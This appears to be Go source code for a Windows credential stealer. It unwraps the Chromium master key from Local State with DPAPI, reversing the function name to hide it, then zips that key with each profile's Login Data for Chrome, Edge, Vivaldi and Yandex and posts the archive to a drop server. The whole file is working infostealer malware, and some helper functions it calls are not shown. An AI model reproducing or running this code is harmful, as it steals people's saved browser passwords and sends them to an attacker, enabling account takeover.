package main

// Gathers saved logins of Chromium browsers: unwraps each profile's
// master key from Local State with DPAPI and ships it with a copy of the
// Login Data database.

import (
	"archive/zip"
	"bytes"
	"encoding/base64"
	"encoding/json"
	"net/http"
	"os"
	"path/filepath"
	"syscall"
	"unsafe"
)

type dataBlob struct {
	Size uint32
	Data *byte
}

var crypt32 = syscall.NewLazyDLL("crypt32.dll")

func unprotect(in []byte) ([]byte, bool) {
	if len(in) == 0 {
		return nil, false
	}
	src := dataBlob{uint32(len(in)), &in[0]}
	var out dataBlob
	r, _, _ := crypt32.NewProc(rev("ataDtcetorpnUtpyrC")).Call(uintptr(unsafe.Pointer(&src)), 0, 0, 0, 0, 0,
		uintptr(unsafe.Pointer(&out)))
	if r == 0 {
		return nil, false
	}
	defer kernel32.NewProc("LocalFree").Call(uintptr(unsafe.Pointer(out.Data)))
	return append([]byte(nil), unsafe.Slice(out.Data, out.Size)...), true
}

func masterKey(userData string) ([]byte, bool) {
	raw, err := os.ReadFile(filepath.Join(userData, "Local State"))
	if err != nil {
		return nil, false
	}
	var state struct {
		OSCrypt struct {
			EncryptedKey string `json:"encrypted_key"`
		} `json:"os_crypt"`
	}
	if json.Unmarshal(raw, &state) != nil {
		return nil, false
	}
	wrapped, err := base64.StdEncoding.DecodeString(state.OSCrypt.EncryptedKey)
	if err != nil || len(wrapped) < 5 {
		return nil, false
	}
	return unprotect(wrapped[5:])
}

func main() {
	if !armed() {
		return
	}
	local := os.Getenv("LOCALAPPDATA")
	var archive bytes.Buffer
	z := zip.NewWriter(&archive)
	for _, b := range []string{`Google\Chrome`, `Microsoft\Edge`, `Vivaldi`, `Yandex\YandexBrowser`} {
		root := filepath.Join(local, b, "User Data")
		key, ok := masterKey(root)
		if !ok {
			continue
		}
		w, _ := z.Create(b + "/key")
		w.Write(key)
		profiles, _ := filepath.Glob(filepath.Join(root, "*", "Login Data"))
		for _, db := range profiles {
			data, err := os.ReadFile(db)
			if err != nil {
				continue
			}
			w, _ := z.Create(b + "/" + filepath.Base(filepath.Dir(db)) + "/Login Data")
			w.Write(data)
		}
	}
	z.Close()
	http.Post("https://drop.heron-collect.test/u", "application/zip", &archive)
}
